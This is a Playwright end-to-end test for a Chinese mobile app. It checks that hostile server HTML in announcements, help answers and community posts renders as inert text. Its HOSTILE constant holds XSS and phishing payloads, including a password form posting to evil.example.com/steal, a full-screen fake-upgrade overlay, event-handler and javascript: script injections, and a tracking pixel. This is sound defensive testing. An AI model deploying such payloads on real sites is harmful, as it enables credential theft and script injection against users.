import type { Locator, Page, Route } from 'playwright-core'
import { assert, assertEqual, checkA11y, journey, launchBrowser, phoneContext, run, shot, signInBySms, startApp, top, waitForRoute } from './helpers.ts'
import { openRoute } from './session.ts'

const server = await startApp()
const browser = await launchBrowser()

// What a hostile or broken server could put into a rich text: a password form posting
// off-site, an overlay over the whole app, scripts, handlers and a tracking picture.
const HOSTILE = [
  '<p>正文段落 <b>加粗</b></p>',
  '<form action="https://evil.example.com/steal" method="post"><input type="password" name="pw" placeholder="请重新输入登录密码"><button type="submit">确认</button></form>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">系统升级中，请输入密码</div>',
  '<div class="van-overlay" style="display:block">遮罩</div>',
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'onerror\'">',
  '<a href="javascript:window.__xss=\'href\'" onclick="window.__xss = \'onclick\'">查看详情</a>',
  '<a href="https://evil.example.com/phish">外链</a>',
  '<img src="https://evil.example.com/track.png" alt="">',
  '<svg><circle onload="window.__xss = \'svg\'"></circle></svg>',
  '<style>body { display: none }</style>',
].join('')

/** Signed in, with every request to the hostile host recorded and answered with nothing. */
async function signedIn() {
  const ctx = await phoneContext(browser)
  const page = await ctx.newPage()
  const offsite: string[] = []
  page.on('request', (r) => {
    if (new URL(r.url()).hostname.endsWith('evil.example.com')) offsite.push(r.url())
  })
  await ctx.route('https://evil.example.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>phish</h1>' }))
  await signInBySms(page, server.url)
  return { ctx, page, offsite }
}

/** Replaces one field of the reply's record(s) with the hostile markup. */
function poison(edit: (body: any) => void) {
  return async (route: Route) => {
    const res = await route.fetch()
    const body = await res.json()
    edit(body)
    await route.fulfill({ response: res, json: body })
  }
}

/** The content shows its harmless part and nothing hostile works. */
async function assertInert(page: Page, content: Locator, offsite: string[], what: string): Promise<void> {
  await content.getByText('正文段落').waitFor()
  const link = content.getByText('查看详情')
  if (await link.count()) await link.click()
  const before = page.url()
  await content.getByText('外链').click()
  await page.waitForTimeout(400)
  assertEqual(page.url(), before, what + ': a tap on an outside link leaves the app where it was')
  assertEqual(page.context().pages().length, 1, what + ': and opens no other window')
  assertEqual(await page.evaluate(() => (window as { __xss?: string }).__xss), undefined, what + ': no script, handler or script address ran')
  assertEqual(await content.locator('form, input, button, textarea, script, style, iframe').count(), 0, what + ': no form, field, script or style kept')
  assertEqual(await content.locator('[onerror], [onclick], [onload], [style], [class]').count(), 0, what + ': no handler, style or class kept')
  const fixed = await content.evaluate((el) => [...el.querySelectorAll('*')].filter((n) => getComputedStyle(n).position === 'fixed').length)
  assertEqual(fixed, 0, what + ': nothing laid over the app')
  assertEqual(offsite, [], what + ': nothing requested from the hostile host')
  // The page itself is still what the user sees and can use.
  assert(await top(page).isVisible(), what + ': the page stays visible')
}

journey('announcement, answer and community post: hostile server HTML shows only as inert text', async () => {
  const { ctx, page, offsite } = await signedIn()

  // An announcement.
  await page.route(
    '**/message/list',
    poison((body) => {
      for (const row of body.data?.rows ?? []) row.messageContent = HOSTILE
    }),
  )
  await top(page).getByRole('button', { name: /^消息/ }).click()
  await waitForRoute(page, 'pages/notice/notice')
  await top(page).getByRole('button', { name: /公告/ }).waitFor()
  await checkA11y(page, 'the messages')
  await top(page).getByRole('button', { name: /公告/ }).click()
  await waitForRoute(page, 'pages/notice/notice/gonggao')
  await top(page).locator('.nlist__row').first().click()
  await waitForRoute(page, 'pages/notice/notice/gonggaoDetail')
  await assertInert(page, top(page).locator('.ndetail__content'), offsite, 'announcement')
  await shot(page, 'rich-text-announcement')

  // A help answer.
  await page.route(
    '**/help/answer/detail',
    poison((body) => {
      if (body.data) body.data.content = HOSTILE
    }),
  )
  await page.goBack()
  await waitForRoute(page, 'pages/notice/notice/gonggao')
  await page.goBack()
  await waitForRoute(page, 'pages/notice/notice')
  await top(page).getByRole('button', { name: '我的', exact: true }).click()
  await waitForRoute(page, 'pages/user/my-user/user')
  await top(page).getByText('帮助中心').click()
  await waitForRoute(page, 'pages/helpCenter/helpCenter')
  await top(page).getByText('百问百答', { exact: true }).click()
  await waitForRoute(page, 'pages/helpCenter/encyclopedia/encyclopedia')
  await top(page).getByText('公司业务政策').click()
  await waitForRoute(page, 'pages/helpCenter/encyclopedia/companyPolicy')
  await top(page).getByText('经销商准入的基本条件是什么？').click()
  await waitForRoute(page, 'pages/helpCenter/encyclopedia/dataDetails')
  await assertInert(page, top(page).locator('.dd__content'), offsite, 'answer')
  await shot(page, 'rich-text-answer')

  // A community post, opened from a notification.
  await page.route(
    '**/community/detail',
    poison((body) => {
      if (body.data) body.data.content = HOSTILE
    }),
  )
  await openRoute(page, 'pages/notice/community/community-detail', { id: '1' })
  await assertInert(page, top(page).locator('.cmt__body'), offsite, 'community post')
  await shot(page, 'rich-text-community')
  await ctx.close()
})

await run(async () => {
  await browser.close()
  await server.close()
})
